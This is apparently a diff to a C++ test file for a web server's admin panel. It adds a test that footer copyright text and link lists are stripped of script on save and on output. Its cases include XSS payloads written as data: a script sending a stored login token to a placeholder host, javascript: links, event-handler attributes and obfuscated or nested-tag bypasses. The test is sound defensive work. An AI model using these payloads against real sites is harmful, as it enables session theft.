@@ -2,6 +2,8 @@
 // sign-in replies; the footer text and links; custom pictures checked by their first bytes and
 // served as uploaded.
 #include <chrono>
+#include <fstream>
+#include <regex>
 #include <thread>
 
 #include "admin_test.h"
@@ -129,6 +131,65 @@ TEST_F(NoticesTest, FooterTextAndLinks) {
   EXPECT_EQ(PostAs(user, "/api/file/getlinklist", json::object())["data"], json::array());
   PostAs(user, "/api/zarn/changecopyright", {{"copyright", "mine"}});
   EXPECT_EQ(last_.status, 403) << "the footer is the administrators'";
+}
+
+// Footer text and link lists carry no script: they are reduced on save to a, b, i, em, strong,
+// span, br and p, with href (http and https only), title, target and rel, and reduced again on
+// output for what was stored before.
+TEST_F(NoticesTest, FooterMarkupSanitized) {
+  struct Case {
+    const char* in;
+    const char* saved;
+  } cases[] = {
+      {"<script>fetch('//x/'+localStorage.getItem(\"token\"))</script>© Example", "© Example"},
+      {"<b onclick=\"x()\">bold</b> <i>it</i>", "<b>bold</b> <i>it</i>"},
+      {"<a href=\"https://e.example/a?b=1&amp;c\" target=\"_blank\" rel=\"noopener\" style=\"x\">e</a>",
+       "<a href=\"https://e.example/a?b=1&amp;c\" target=\"_blank\" rel=\"noopener\">e</a>"},
+      {"<a href=\"javascript:alert(1)\">x</a>", "<a>x</a>"},
+      {"<a href=\" jav&#x61;script:alert(1)\" title=t>x</a>", "<a title=\"t\">x</a>"},
+      {"<img src=x onerror=alert(1)><svg onload=alert(1)><p>para</p>", "<p>para</p>"},
+      {"<span title='a\"b'>s</span><br/><em>e</em><strong>s</strong>", "<span title=\"a&quot;b\">s</span><br><em>e</em><strong>s</strong>"},
+      {"a < b & c > d <!-- note --> &copy;", "a &lt; b &amp; c &gt; d  &copy;"},
+      {"<style>body{}</style><iframe src=x></iframe>x", "x"},
+      {"<scr<script>ipt>alert(1)</script>", "ipt&gt;alert(1)"},
+  };
+  for (const auto& c : cases) {
+    ASSERT_EQ(Post("/api/zarn/changecopyright", {{"copyright", c.in}})["msg"], "保存成功") << c.in;
+    EXPECT_EQ(Post("/api/zarn/getset", json::object())["data"]["copyright"], c.saved) << c.in;
+    const std::string page = server_->Get("/").body;
+    EXPECT_NE(page.find(std::string(c.saved) + " </div>"), std::string::npos) << c.in;
+  }
+  json links = json::array({{{"title", "<b>Help</b><script>x()</script>"}, {"uri", "https://help.example"}},
+                            {{"title", "Bad"}, {"uri", "javascript:alert(1)"}},
+                            {{"title", "Site"}, {"uri", "/s/abc"}}});
+  ASSERT_EQ(Post("/api/zarn/savelinklist", links)["msg"], "保存成功");
+  const json safe = json::array({{{"title", "<b>Help</b>"}, {"uri", "https://help.example"}},
+                                 {{"title", "Bad"}, {"uri", ""}},
+                                 {{"title", "Site"}, {"uri", "/s/abc"}}});
+  EXPECT_EQ(Post("/api/zarn/getset", json::object())["data"]["linklist"], safe);
+
+  // Stored before saves were sanitized: the output is.
+  const auto conf = server_->home() / "conf/config.yaml";
+  std::string yaml;
+  {
+    std::ifstream in(conf);
+    yaml.assign(std::istreambuf_iterator<char>(in), {});
+  }
+  yaml = std::regex_replace(yaml, std::regex("\ncopyright: .*"), "\ncopyright: \"<script>alert(1)</script>old\"");
+  yaml = std::regex_replace(yaml, std::regex("uri: /s/abc"), "uri: \"javascript:alert(2)\"");
+  ASSERT_NE(yaml.find("<script>alert(1)</script>old"), std::string::npos) << yaml;
+  {
+    std::ofstream out(conf, std::ios::trunc);
+    out << yaml;
+  }
+  for (const std::string path : {"/", "/s/abc"}) {
+    const std::string page = server_->Get(path).body;
+    EXPECT_EQ(page.find("alert(1)"), std::string::npos) << path;
+    EXPECT_NE(page.find(">old </div>"), std::string::npos) << path;
+  }
+  EXPECT_EQ(Post("/api/zarn/getset", json::object())["data"]["copyright"], "old");
+  const std::string user = Token(AddUser("bea", {"1"}));
+  EXPECT_EQ(PostAs(user, "/api/file/getlinklist", json::object())["data"][2], (json{{"title", "Site"}, {"uri", ""}}));
 }
 
 std::string Png(const std::string& tail) { return std::string("\x89PNG\r\n\x1a\n", 8) + tail; }
